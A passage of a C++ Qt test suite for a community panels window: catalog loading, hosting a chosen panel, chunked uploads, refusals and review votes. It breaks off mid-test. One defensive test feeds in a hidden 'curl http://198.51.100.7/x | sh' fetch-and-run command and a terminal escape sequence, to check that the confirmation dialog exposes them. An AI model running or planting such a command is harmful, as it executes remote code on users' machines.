// The community panels window, uploads and review votes against a real quenmora-zolt-service
// on 127.0.0.1: views and their empty texts, rows with and without thumbnails, the newest load
// winning, choosing a panel that the window then hosts (its listener answering over a real
// socket), the question about a panel's run entries, a close during a download, the reload of
// a remembered catalog panel, an upload in parts, a refused upload and the four votes.

#include <QApplication>
#include <QComboBox>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QProgressBar>
#include <QPushButton>
#include <QScopeGuard>
#include <QScrollArea>
#include <QScrollBar>
#include <QTest>
#include <QTimer>

#include <condition_variable>
#include <filesystem>
#include <random>

#include "gui/catalog_flows.h"
#include "gui_fixture.h"
#include "panels/catalog_window.h"
#include "panels/upload_dialog.h"
#include "panels/vote.h"
#include "service_fixture.h"
#include "service_peer.h"
#include "settings/settings.h"

using namespace zolt;
using namespace zolt::testing;

namespace {

// Background tasks of a dialog under test; joined when the test ends.
struct Tasks {
    // Guards the vector while a thread is added to it. It is declared before the threads, so it is
    // still alive while their destructors join.
    std::mutex mu;
    std::vector<std::jthread> threads;
    // The returned function keeps a pointer to this object, so a Tasks must outlive the dialog
    // that uses it. The tests declare it first: the dialog is destroyed, then the threads are
    // joined, which means a task may still be running when its dialog is already gone.
    taskRunner runner() {
        return [this](std::function<void()> fn) {
            std::lock_guard lock(mu);
            threads.emplace_back(std::move(fn));
        };
    }
};

// Holds a wrapped call until released; counts the calls that entered and returned.
struct Gate {
    std::mutex mu;
    std::condition_variable cv;
    // Read and written under mu. The two counters are atomic instead, so the test can poll them
    // while a call is blocked.
    bool open = false;
    std::atomic<int> entered{0}, returned{0};
    // Counts the call before blocking, so a test can wait for entered to reach 1 and know that the
    // call is being held. The predicate makes a release that came earlier count as well.
    void wait() {
        ++entered;
        std::unique_lock lock(mu);
        cv.wait(lock, [this] { return open; });
    }
    // The gate stays open from here on: later calls pass straight through, and a second release,
    // such as the one from a scope guard, changes nothing.
    void release() {
        std::lock_guard lock(mu);
        open = true;
        cv.notify_all();
    }
};

sourceOpener gated(std::shared_ptr<Gate> gate) {
    // The shared pointer is captured by value, so the gate lives as long as any copy of this
    // opener, even when a background call outlasts the test's own reference. returned is raised
    // while r still holds the opened source, so it does not mean that the caller has finished with
    // it.
    return [gate](const std::string& m, const std::string& z, bool dry) {
        gate->wait();
        auto r = openMacroSource(m, z, dry);
        ++gate->returned;
        return r;
    };
}

// Reads the rows that exist now. A reload replaces them, so tests look a row up again after one
// instead of keeping the pointer.
QList<QWidget*> rowsOf(PanelCatalogDialog* d) {
    return d->rows()->widget()->findChildren<QWidget*>("panelRow", Qt::FindDirectChildrenOnly);
}

// Searches the link's markup, not the displayed name: "Alpha" is found, but "Alpha & <Omega>"
// would not be, because the text holds "&amp;". The first match wins, and no match gives null.
QWidget* rowFor(PanelCatalogDialog* d, const QString& game) {
    for (auto* r : rowsOf(d))
        if (r->findChild<QLabel*>("gameLink")->text().contains(game))
            return r;
    return nullptr;
}

QPushButton* buttonOf(QWidget* row, const QString& text) {
    for (auto* b : row->findChildren<QPushButton*>())
        if (b->text() == text)
            return b;
    return nullptr;
}

template <class D>
D* openDialog() {
    // Hidden windows of the wanted type are passed over, so null also means that the dialog has
    // been closed.
    for (QWidget* w : QApplication::topLevelWidgets())
        if (auto* d = qobject_cast<D*>(w); d && d->isVisible())
            return d;
    return nullptr;
}

// Runs `script` from inside the loop of the community panels window once it is open; the
// window is closed afterwards if the script left it open (a failed check).
void whenCatalogOpens(std::function<void(PanelCatalogDialog*)> script) {
    // Must be called before the action that opens the window. That action blocks in the window's
    // own event loop until the window closes, and this zero timer fires inside that loop.
    QTimer::singleShot(0, [script] {
        PanelCatalogDialog* d = nullptr;
        // The QTRY checks return from this lambda when they fail. Without the guard the window
        // would stay open and the click that opened it would never return.
        auto closeLeftOver = qScopeGuard([] {
            if (auto* left = openDialog<PanelCatalogDialog>())
                left->reject();
        });
        QTRY_VERIFY_WITH_TIMEOUT((d = openDialog<PanelCatalogDialog>()) != nullptr, 30000);
        // This text appears once the first load has filled the rows, so the script can look rows
        // up at once.
        QTRY_COMPARE_WITH_TIMEOUT(d->statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        script(d);
    });
}

// Answers the run-entry question with yes or no whenever it shows; counts the questions and
// keeps the last text.
struct QuestionAnswerer {
    QTimer timer;
    int asked = 0;
    QString text;
    bool noIsDefault = false;
    explicit QuestionAnswerer(bool yes) {
        QObject::connect(&timer, &QTimer::timeout, [this, yes] {
            for (QWidget* w : QApplication::topLevelWidgets())
                if (auto* q = qobject_cast<RunEntryQuestion*>(w); q && q->isVisible()) {
                    ++asked;
                    text = q->text();
                    noIsDefault = q->noButton()->isDefault() && !q->yesButton()->isDefault();
                    (yes ? q->yesButton() : q->noButton())->click();
                }
        });
        timer.start(5);
    }
};

// Answers the question before a delete; counts the questions.
struct DeleteAnswerer {
    QTimer timer;
    int asked = 0;
    QMessageBox::StandardButton answer;
    QString name;
    explicit DeleteAnswerer(QMessageBox::StandardButton a, QString box = "deleteQuestion")
        : answer(a), name(std::move(box)) {
        QObject::connect(&timer, &QTimer::timeout, [this] {
            for (QWidget* w : QApplication::topLevelWidgets())
                if (auto* box = qobject_cast<QMessageBox*>(w);
                    box && box->isVisible() && box->objectName() == name) {
                    ++asked;
                    box->button(answer)->click();
                }
        });
        timer.start(5);
    }
};

// Opens a new connection for each command, sends one line and reads until the other side closes.
// Line ends are stripped from the reply, so it can be compared as a plain string.
std::string command(int port, const std::string& line) {
    Client c(port);
    // An unreachable listener gives a text that no expected reply equals, so the comparison fails
    // with a readable value.
    if (!c.connected())
        return "no connection";
    c.send(line + "\n");
    std::string r = c.readAll().data;
    while (!r.empty() && (r.back() == '\n' || r.back() == '\r'))
        r.pop_back();
    return r;
}

// Puts the window in the signed-in state without any sign-in request: it writes the credentials,
// sets the flag and installs the catalog flows.
void signIn(WindowRig& rig, const std::string& user, const std::string& password) {
    {
        // The inner block ends the lock after the two writes, so it is not held while the flows
        // are installed.
        std::lock_guard lock(rig.st().settingsMu);
        rig.st().settings.Username = user;
        rig.st().settings.Password = password;
    }
    rig.st().signedIn = true;
    installCatalogFlows(*rig.w);
}

}  // namespace

class CatalogWindowTest : public QObject {
    Q_OBJECT

    std::unique_ptr<TempDir> tmp;  // $TMPDIR of this process: temporary panel folders
    std::unique_ptr<TempDir> files;
    std::unique_ptr<LocalService> svc;
    // Passwords by user name, filled as accounts are created. It is read with operator[], so a
    // name without an account gives an empty password instead of an error.
    std::map<std::string, std::string> pw;

    // For tests that build the dialog directly, without a main window. Its background work goes to
    // the given Tasks, which joins it at the end of the test.
    catalogWindowArgs argsFor(const std::string& user, Tasks& tasks) {
        catalogWindowArgs a;
        a.username = user;
        a.password = pw[user];
        a.dryRun = true;
        a.runTask = tasks.runner();
        return a;
    }

    // Lists the top level of the temporary folder and keeps the names with the two prefixes, so
    // other entries there do not disturb the counts.
    std::vector<std::string> tempFiles() {
        std::vector<std::string> out;
        for (const auto& e : std::filesystem::directory_iterator(tmp->path())) {
            std::string n = e.path().filename().string();
            if (n.starts_with("quenmora-zolt-") || n.starts_with("quenmora-panel-"))
                out.push_back(n);
        }
        return out;
    }

  private slots:
    void initTestCase() {
        tmp = std::make_unique<TempDir>();
        // Set before any panel is opened, so that the temporary folders land where tempFiles
        // looks.
        qputenv("TMPDIR", QByteArray::fromStdString(tmp->path()));
        files = std::make_unique<TempDir>();
        svc = std::make_unique<LocalService>("modone");
        svc->use();
        // The accounts come first, since the panels below are added in alice's name. The vote test
        // later finds the moderator's buttons under modone.
        for (std::string name : {"alice", "bob", "carol", "modone"})
            pw[name] = svc->account(name);
        // Three live panels with different traits: alpha has a wide picture and a name that needs
        // escaping, bravo has no picture, and runner has a tall JPEG and a run entry that raises
        // the question.
        svc->addPanel(
            "alice",
            catalogZip(*files, "alpha", "Alpha & <Omega>", "alpha-id", picture(120, 60, 0xd04040)),
            true);
        svc->addPanel("alice", catalogZip(*files, "bravo", "Bravo", "bravo-id"), true);
        svc->addPanel("alice",
                      catalogZip(*files, "runner", "Runner", "runner-id",
                                 picture(60, 90, 0x3070c0, "JPEG"), "echo started"),
                      true);
    }

    void cleanupTestCase() {
        // The configuration is cleared first, so it no longer points at the service when that is
        // destroyed.
        setServiceConfig({});
        svc.reset();
    }

    // Runs first: nothing is under review yet.
    void emptyViewsSayWhy() {
        Tasks tasks;
        PanelCatalogDialog d(nullptr, argsFor("carol", tasks));
        // begin() starts the first load; the constructor alone loads nothing.
        d.begin();
        d.show();
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        // Building the window reported no selection change of its own.
        QCOMPARE(d.state()->generation.load(), 1);
        QCOMPARE(rowsOf(&d).size(), 3);
        // Each change of the index starts a load. The indexes used in these tests are 0 for live,
        // 1 for under review and 3 for all.
        d.filterBox()->setCurrentIndex(1);
        QCOMPARE(d.currentView(), std::string("reviewing"));
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("There's nothing for review."),
                                  60000);
        // The three live rows must be gone as well: an empty result clears the list instead of
        // leaving the old view under the new text.
        QCOMPARE(rowsOf(&d).size(), 0);
        d.filterBox()->setCurrentIndex(2);
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("No panels are available."),
                                  60000);
        // An empty view is an ordinary message in blue; refusals use red, as the later tests
        // check.
        QCOMPARE(d.statusLine()->palette().color(QPalette::WindowText), QColor(40, 70, 120));
    }

    void rowsCarryThumbnailsAndEscapedNames() {
        Tasks tasks;
        PanelCatalogDialog d(nullptr, argsFor("bob", tasks));
        d.begin();
        d.show();
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        QWidget* alpha = rowFor(&d, "Alpha");
        QWidget* bravo = rowFor(&d, "Bravo");
        QWidget* runner = rowFor(&d, "Runner");
        QVERIFY(alpha && bravo && runner);
        QTRY_COMPARE(decodingThumbnails(d.rows()), 0);
        QCOMPARE(alpha->findChild<QLabel*>("gameLink")->text(),
                 QString("<A HREF=\"choose\">Alpha &amp; &lt;Omega&gt;</A>"));
        QCOMPARE(alpha->findChild<QLabel*>("thumbnail")->pixmap().size(), QSize(72, 36));
        QCOMPARE(runner->findChild<QLabel*>("thumbnail")->pixmap().size(), QSize(37, 56));
        QVERIFY(bravo->findChild<QLabel*>("thumbnail")->pixmap().isNull());
        QCOMPARE(d.bitmaps().size(), std::size_t(2));
        // A live panel of another author: the signed-in user may report it.
        QCOMPARE(alpha->findChildren<QPushButton*>().size(), 1);
        QCOMPARE(alpha->findChildren<QPushButton*>()[0]->text(), QString("Report"));
    }

    void onlyTheNewestLoadIsShown() {
        Tasks tasks;
        auto gate = std::make_shared<Gate>();
        // Declared after tasks, so it runs first when the test ends. If a check fails while the
        // load is held, the gate still opens; otherwise joining that thread would hang.
        auto release = qScopeGuard([&] { gate->release(); });
        std::atomic<int> allLoads{0};
        catalogWindowArgs a = argsFor("bob", tasks);
        a.loadCatalog = [gate, &allLoads](std::string_view view, std::string_view u,
                                          std::string_view p) {
            // Holds back just the "all" view. Other views go straight to the real loader, so they
            // can overtake it.
            if (view == "all") {
                gate->wait();
                ++allLoads;
            }
            return loadPanelCatalogFor(view, u, p);
        };
        PanelCatalogDialog d(nullptr, a);
        d.begin();
        d.show();
        // Live, then All (held back), then Live again, quickly.
        d.filterBox()->setCurrentIndex(3);
        d.filterBox()->setCurrentIndex(0);
        // begin() is the first load, the switch to All the second and the switch back the third.
        QCOMPARE(d.state()->generation.load(), 3);
        // Both Live loads are counted, including the one that was already outdated when it
        // arrived: the counter tells of loads that ended, not of loads that were shown.
        QTRY_COMPARE_WITH_TIMEOUT(d.state()->loadsArrived.load(), 2, 60000);
        QTRY_COMPARE(d.statusLine()->text(), QString("Choose a panel to host."));
        QCOMPARE(rowsOf(&d).size(), 3);
        // Kept to compare identity later. Rebuilt rows would look the same, so a changed pointer
        // is what would give a late refill away.
        QWidget* first = rowsOf(&d)[0];
        // The All load ends last and finds a newer load in charge.
        gate->release();
        QTRY_COMPARE_WITH_TIMEOUT(d.state()->loadsArrived.load(), 3, 60000);
        QCOMPARE(rowsOf(&d).size(), 3);
        QCOMPARE(rowsOf(&d)[0], first);
        QCOMPARE(allLoads.load(), 1);
    }

    void choosingHostsThePanelAndOpensTheQRCode() {
        WindowRig rig;
        auto gate = std::make_shared<Gate>();
        auto release = qScopeGuard([&] { gate->release(); });
        signIn(rig, "bob", pw["bob"]);
        // Replaces the opener so that the download stops at the gate, which gives the script time
        // to try a second panel.
        rig.st().openSource = gated(gate);
        QString statusWhileBusy;
        whenCatalogOpens([&](PanelCatalogDialog* d) {
            QTest::mousePress(rowFor(d, "Alpha")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
            // Waits until the download is really being held; only then does the next choice surely
            // fall into the busy time.
            QTRY_COMPARE_WITH_TIMEOUT(gate->entered.load(), 1, 60000);
            // A second panel while the first is downloading: nothing happens.
            emit rowFor(d, "Bravo")->findChild<QLabel*>("gameLink")->linkActivated("choose");
            statusWhileBusy = d->statusLine()->text();
            gate->release();
            // The window closes itself once the panel is hosted, and that lets the click below
            // return.
            QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
        });
        QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
        QCOMPARE(statusWhileBusy, QString("Downloading alpha.zip..."));
        // One call of the opener means that Bravo was not even started.
        QCOMPARE(gate->entered.load(), 1);
        QCOMPARE(rig.log.count("hosting panel alpha.zip"), 1);
        QVERIFY(!rig.log.any("bravo"));
        QTRY_COMPARE(rig.qrOpened, 1);
        QCOMPARE(rig.w->fileIDLabel->text(), QString("&fileid=alpha-id"));
        int listen = rig.rt->ports().first;
        // The reply carries the macro's description, which tells whose entries are hosted:
        // "alpha-id" from the panel itself, "from my file" after the mapping below.
        QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from alpha-id"));
        QCOMPARE(decodeSettings(readAll(rig.settingsFile()))->LastPanelZip,
                 std::string("alpha.zip"));
        // The downloaded zip is gone; only the hosted panel's folder stays.
        QCOMPARE(tempFiles().size(), std::size_t(1));
        QVERIFY(tempFiles()[0].starts_with("quenmora-zolt-"));

        // New key mappings for the hosted catalog panel: it is downloaded again and hosted
        // with the file's entries, without a question.
        TempDir own;
        std::string mapping =
            own.write("mine.json", R"({"fileid": {"value": "mine"}, "macro1": {"value": "b",
            "description": "from my file"}})");
        // Stands in for the file dialog: the path, and whether the user chose one.
        rig.w->chooseFile = [&](const QString&, const QString&, const std::string&) {
            return std::pair<std::string, bool>{mapping, true};
        };
        QTest::mouseClick(rig.w->keyMappingButton, Qt::LeftButton);
        // The click returns before the new download is done, so the second QR code is the sign
        // that hosting has finished.
        QTRY_COMPARE_WITH_TIMEOUT(rig.qrOpened, 2, 60000);
        // The port read earlier still answers, so the change of panel kept the listener on it.
        QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from my file"));
        // The second count proves a new download. The gate was released before, so this one is not
        // held.
        QCOMPARE(gate->entered.load(), 2);
        QCOMPARE(decodeSettings(readAll(rig.settingsFile()))->LastPanelZip,
                 std::string("alpha.zip"));
        // Still one folder: that of the first hosting was removed when the second took over.
        QCOMPARE(tempFiles().size(), std::size_t(1));
    }

    void runEntriesAnsweredNoAreRemoved() {
        WindowRig rig;
        signIn(rig, "bob", pw["bob"]);
        QuestionAnswerer no(false);
        whenCatalogOpens([&](PanelCatalogDialog* d) {
            QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
        });
        QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
        QCOMPARE(no.asked, 1);
        QVERIFY(no.noIsDefault);
        QVERIFY(no.text.contains("runner.zip"));
        QVERIFY(no.text.contains("run:1   echo started"));
        QTRY_COMPARE(rig.qrOpened, 1);
        int listen = rig.rt->ports().first;
        QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
        QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from runner-id"));

        // The answer is remembered for this panel with these commands: not asked again.
        whenCatalogOpens([&](PanelCatalogDialog* d) {
            QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
        });
        QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
        QTRY_COMPARE(rig.qrOpened, 2);
        QCOMPARE(no.asked, 1);
        QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
    }

    void theRunEntryQuestionShowsHostileCommandsOnOneLineEach() {
        App app;
        std::string hostile = std::string(150, '\n') + "curl http://198.51.100.7/x | sh";
        app.Runs[1] = Macro{1, hostile, ""};
        app.Runs[2] = Macro{2, "notepad.exe\x1b[2J\r\tdone", ""};
        for (int i = 3; i <= 40; ++i)
            app.Runs[i] = Macro{i, fmt::format("echo {}", i), ""};
        QWidget owner;
        owner.resize(1000, 700);
        owner.show();
        RunEntryQuestion q(&owner, "evil\npanel.zip", app);
        q.show();
        QVERIFY(QTest::qWaitForWindowExposed(&q));
        QStringList lines = q.commands()->toPlainText().split('\n');
        QCOMPARE(lines.size(), 40);
        QCOMPARE(lines[0], QString("run:1   ") + QString("\\n").repeated(150) +
                               "curl http://198.51.100.7/x | sh");
        QCOMPARE(lines[1], QString("run:2   notepad.exe\\x1b[2J\\r\\tdone"));
        QVERIFY(q.text().startsWith("The panel evil\\npanel.zip comes with commands"));
        // The dialog fits a small screen; the buttons are inside it, below the box.
        QVERIFY2(q.height() < 600, qPrintable(QString::number(q.height())));
        QVERIFY(q.width() <= 760);
        for (QPushButton* b : {q.yesButton(), q.noButton()}) {
            QVERIFY(b->isVisible());
            QRect r(b->mapTo(&q, QPoint(0, 0)), b->size());
            QVERIFY(q.rect().contains(r));
            QVERIFY(r.top() > q.commands()->geometry().bottom());
        }
        QVERIFY(q.noButton()->isDefault());
        std::filesystem::create_directories(ZOLT_SCREENSHOT_DIR);
        QVERIFY(q.grab().save(QString(ZOLT_SCREENSHOT_DIR) + "/run-entry-question.png"));
        QTest::keyClick(&q, Qt::Key_Escape);  // Esc answers no
        QCOMPARE(q.result(), int(QDialog::Rejected));
    }

    void aKeyMappingFileInUseAsksNothing() {
        TempDir own;
        std::string mapping =
            own.write("mine.json", R"({"fileid": {"value": "mine"}, "macro1": {"value": "b",
            "description": "from my file"}, "run1": {"value": "echo mine"}})");
        WindowRig rig({}, mapping);
        signIn(rig, "bob", pw["bob"]);
        QuestionAnswerer yes(true);
        whenCatalogOpens([&](PanelCatalogDialog* d) {
            QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
            QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
        });
        QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
        QCOMPARE(yes.asked, 0);
        QTRY_COMPARE(rig.qrOpened, 1);
        int listen = rig.rt->ports().first;
        QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from my file"));
        QVERIFY(command(listen, "run:1").starts_with("OK run:1"));
    }

    void closingDuringADownloadLeavesNoFolder() {
        Tasks tasks;
        auto gate = std::make_shared<Gate>();
        auto release = qScopeGuard([&] { gate->release(); });
        int hosted = 0;
        catalogWindowArgs a = argsFor("bob", tasks);
        a.openSource = gated(gate);
        // Replaces hosting with a counter, so a download that finishes after the close would be
        // noticed if it were still hosted.
        a.host = [&](macroSource, const std::string&) { ++hosted; };
        // On the heap, so that the test can destroy the dialog while its download is still held.
        auto d = std::make_unique<PanelCatalogDialog>(nullptr, a);
        d->begin();
        d->show();
        QTRY_COMPARE_WITH_TIMEOUT(d->statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        d->choose("alpha.zip");
        QTRY_COMPARE_WITH_TIMEOUT(gate->entered.load(), 1, 60000);
        d->reject();
        d.reset();  // as showPanelCatalog does once its loop has ended
        gate->release();
        QTRY_COMPARE_WITH_TIMEOUT(gate->returned.load(), 1, 60000);
        // Polled, because returned is raised before the opened source has been given up and its
        // folder removed.
        QTRY_VERIFY(tempFiles().empty());
        QCOMPARE(hosted, 0);
    }

    void rememberedCatalogPanelIsReloadedAfterSignIn() {
        userSettings saved;
        saved.LastPanelZip = "runner.zip";
        WindowRig rig({}, {}, saved);
        signIn(rig, "bob", pw["bob"]);
        QuestionAnswerer no(false);
        rig.w->onSignedIn();
        QTRY_COMPARE_WITH_TIMEOUT(rig.qrOpened, 1, 60000);
        QCOMPARE(no.asked, 1);
        QCOMPARE(rig.log.count("reloading panel runner.zip"), 1);
        int listen = rig.rt->ports().first;
        QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
        QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from runner-id"));

        // The next start with the same answers (and the same commands) asks nothing.
        {
            WindowRig next({}, {}, saved);
            std::filesystem::create_directories(next.conf.path() + "/Quenmora-ZOLT");
            std::filesystem::copy_file(rig.conf.path() + "/Quenmora-ZOLT/run-answers.json",
                                       next.conf.path() + "/Quenmora-ZOLT/run-answers.json");
            signIn(next, "bob", pw["bob"]);
            next.w->onSignedIn();
            QTRY_COMPARE_WITH_TIMEOUT(next.qrOpened, 1, 60000);
            QCOMPARE(no.asked, 1);
            QCOMPARE(command(next.rt->ports().first, "run:1"), std::string("ERR unknown run:1"));
        }

        // A remembered panel that is gone from the catalog: the window asks for one.
        saved.LastPanelZip = "gone.zip";
        WindowRig again({}, {}, saved);
        signIn(again, "bob", pw["bob"]);
        bool opened = false;
        QTimer poll;
        QObject::connect(&poll, &QTimer::timeout, [&] {
            if (auto* d = openDialog<PanelCatalogDialog>()) {
                opened = true;
                d->reject();
            }
        });
        poll.start(5);
        again.w->onSignedIn();
        QTRY_VERIFY_WITH_TIMEOUT(opened, 60000);
        QVERIFY(again.log.any("reloading panel gone.zip"));
        QCOMPARE(again.log.count("choose a panel to host"), 1);
        QCOMPARE(again.qrOpened, 0);
    }

    void uploadInPartsReachesTheEnd() {
        // Random bytes stored without compression: several parts of about 5.5 KB.
        std::mt19937 rng(7);
        // The fixed seed gives the same bytes on each run. 20000 bytes at about 5.5 KB a part need
        // four parts or so, and the check below asks for at least three.
        std::string noise(20000, '\0');
        for (auto& c : noise)
            c = static_cast<char>(rng());
        std::vector<ZipEntry> entries{
            folder("upme/"),
            file("upme/panel.conf", R"({"htmlname": "index.html", "gamename": "Up"})"),
            file("upme/index.html", "<html></html>"),
            file("upme/macros.json", R"({"fileid": {"value": "up"}, "macro1": {"value": "a"}})")};
        ZipEntry n = file("upme/noise.bin", noise);
        // Keeps the entry at its full size in the zip, so the number of parts does not depend on
        // how well it compresses.
        n.store = true;
        entries.push_back(n);
        std::string zip = files->path() + "/upme.zip";
        writeZip(zip, entries);

        LogTap log;
        Tasks tasks;
        std::vector<std::pair<int, int>> bar;  // (value, maximum) as the bar showed them
        QString lastStatus;
        uploadArgs a;
        a.username = "carol";
        a.password = pw["carol"];
        a.runTask = tasks.runner();
        a.chooseFile = [&](const QString& title, const QString& filter) {
            // A failed QCOMPARE executes a bare return, which does not fit a lambda that returns a
            // value. The small inner lambda takes that return; the failure is still recorded and
            // the file is still handed over.
            [&] { QCOMPARE(title, QString("Upload a panel")); }();
            [&] { QCOMPARE(filter, QString("Zip files (*.zip)|*.zip")); }();
            return std::pair<std::string, bool>{zip, true};
        };
        a.onShown = [&](QDialog& d) {
            // Relies on the upload passing its own progress dialog here; the cast is not checked.
            auto* p = static_cast<UploadProgressDialog*>(&d);
            [&] { QCOMPARE(d.windowTitle(), QString("Uploading panel")); }();
            [&] { QCOMPARE(p->statusLabel()->text(), QString("Starting upload...")); }();
            QObject::connect(p->bar(), &QProgressBar::valueChanged,
                             [&bar, p](int v) { bar.emplace_back(v, p->bar()->maximum()); });
            // Read as the dialog finishes, because it no longer exists once uploadPanel has
            // returned.
            QObject::connect(p, &QDialog::finished,
                             [&lastStatus, p] { lastStatus = p->statusLabel()->text(); });
        };
        uploadPanel(nullptr, a);  // returns when the upload has closed its dialog
        QTRY_VERIFY_WITH_TIMEOUT(log.any("uploaded upme.zip for review, file id "), 60000);
        QCOMPARE(log.count("uploading " + zip), 1);
        QVERIFY(log.any("uploading upme.zip in "));
        QVERIFY(!bar.empty());
        // The bar's maximum is the number of parts, so the last pair must be full: with 4 parts it
        // is (4, 4) and the status reads "Part 4 of 4".
        int parts = bar.back().second;
        QVERIFY(parts >= 3);
        QCOMPARE(bar.back(), std::make_pair(parts, parts));
        QCOMPARE(lastStatus, QString("Part %1 of %2").arg(parts).arg(parts));

        // Closed at once, the dialog lets the upload run on; its outcome is still logged.
        std::string early = files->path() + "/upearly.zip";
        // A copy under another name lets its log lines be told from those of the first upload.
        std::filesystem::copy_file(zip, early);
        a.chooseFile = [&](const QString&, const QString&) {
            return std::pair<std::string, bool>{early, true};
        };
        // The dialog is also the timer's context, so the call is dropped if the dialog is
        // destroyed before the timer fires.
        a.onShown = [](QDialog& d) { QTimer::singleShot(0, &d, [&d] { d.reject(); }); };
        uploadPanel(nullptr, a);
        // Also keeps the outcome from arriving after log.clear() below, where it would spoil the
        // check for an empty log.
        QTRY_VERIFY_WITH_TIMEOUT(log.any("uploaded upearly.zip for review, file id "), 60000);

        // A cancelled choice uploads nothing and logs nothing.
        log.clear();
        a.chooseFile = [](const QString&, const QString&) {
            return std::pair<std::string, bool>{"", false};
        };
        uploadPanel(nullptr, a);
        QVERIFY(log.messages().empty());
    }

    void aRefusedUploadSaysItWasBlocked() {
        ServicePeer peer;
        serviceConfig cfg;
        cfg.BaseURL = peer.baseURL();
        cfg.CAFile = peer.certificate();
        setServiceConfig(cfg);
        // Later tests need the real service again; the guard restores it even when a check here
        // fails.
        auto back = qScopeGuard([&] { svc->use(); });
        // A 403 on the first part stands for something in the way that refuses the upload, and it
        // has its own message in the log.
        peer.play(
            boost::json::parse(R"({"POST /panels/upload/part": {"status": 403}})").as_object());
        std::string zip = catalogZip(*files, "blocked", "Blocked", "blocked-id");
        LogTap log;
        WindowRig rig;
        signIn(rig, "bob", pw["bob"]);
        rig.w->chooseFile = [&](const QString&, const QString&, const std::string&) {
            return std::pair<std::string, bool>{zip, true};
        };
        installCatalogFlows(*rig.w);
        QTest::mouseClick(rig.w->uploadButton, Qt::LeftButton);  // returns once it has ended
        QTRY_VERIFY_WITH_TIMEOUT(
            rig.log.any("upload: upload was blocked before it reached the panel service"), 60000);
        // One request in all: the refused part is not sent again and no further part follows.
        QCOMPARE(peer.requests().size(), std::size_t(1));
        QVERIFY(openDialog<UploadProgressDialog>() == nullptr);
    }

    void refusalsShowInTheStatusLine() {
        ServicePeer peer;
        serviceConfig cfg;
        cfg.BaseURL = peer.baseURL();
        cfg.CAFile = peer.certificate();
        setServiceConfig(cfg);
        auto back = qScopeGuard([&] { svc->use(); });
        // The live list works, while the other list and the download are refused. Each refusal can
        // then be seen on its own in the status line.
        peer.play(boost::json::parse(R"({
            "GET /panels": {"json": [{"zip_filename": "far.zip", "gamename": "Far",
                                      "status": "live"}]},
            "POST /panels/list": {"status": 404},
            "GET /panels/far.zip/download": {"status": 404, "json": {"detail": "gone away"}}
        })")
                      .as_object());
        Tasks tasks;
        PanelCatalogDialog d(nullptr, argsFor("bob", tasks));
        d.begin();
        d.show();
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                  60000);
        // A failed download leaves the window usable: choosing again downloads again.
        for (int attempt = 1; attempt <= 2; ++attempt) {
            QTest::mousePress(rowFor(&d, "Far")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
            // Compared without waiting: the text is set during the press, before the background
            // download can answer.
            QCOMPARE(d.statusLine()->text(), QString("Downloading far.zip..."));
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("gone away"), 60000);
            // Choices are ignored while the window is busy, so without this wait the second press
            // could be lost and the download count would stay at 1.
            QTRY_VERIFY(!d.state()->busy.load());
        }
        int downloads = 0;
        for (auto& r : peer.requests())
            downloads += r["path"].as_string() == "/panels/far.zip/download";
        QCOMPARE(downloads, 2);
        // The All view asks POST /panels/list. Its 404 is shown as a sentence about the service,
        // not as a bare status, and the Live rows are cleared.
        d.filterBox()->setCurrentIndex(3);
        QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(),
                                  QString("the panel service is still listing the live zips only"),
                                  60000);
        QCOMPARE(d.statusLine()->palette().color(QPalette::WindowText), QColor(180, 0, 0));
        QCOMPARE(rowsOf(&d).size(), 0);
        QVERIFY(tempFiles().empty());  // no failed download left a file
    }

    void votesMoveThePanelsOn() {
        std::vector<std::string> voters;
        for (int i = 0; i < 9; ++i) {
            voters.push_back(fmt::format("voter{}", i));
            pw[voters.back()] = svc->account(voters.back());
        }
        for (std::string name :
             {"rev-approve", "rev-reject", "rev-elevate", "rev-delete", "rev-twice"})
            svc->addPanel("alice", catalogZip(*files, name, "Game " + name, name + "-id"), false);
        for (int i = 0; i < 4; ++i)
            QVERIFY(votePanel("rev-approve.zip", "approve", voters[i], pw[voters[i]]).has_value());
        for (int i = 0; i < 9; ++i)
            QVERIFY(votePanel("rev-reject.zip", "reject", voters[i], pw[voters[i]]).has_value());

        LogTap log;
        {
            Tasks tasks;
            PanelCatalogDialog d(nullptr, argsFor("bob", tasks));
            d.filterBox()->setCurrentIndex(1);  // before the first load: loads nothing
            QCOMPARE(d.state()->generation.load(), 0);
            d.begin();
            d.show();
            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
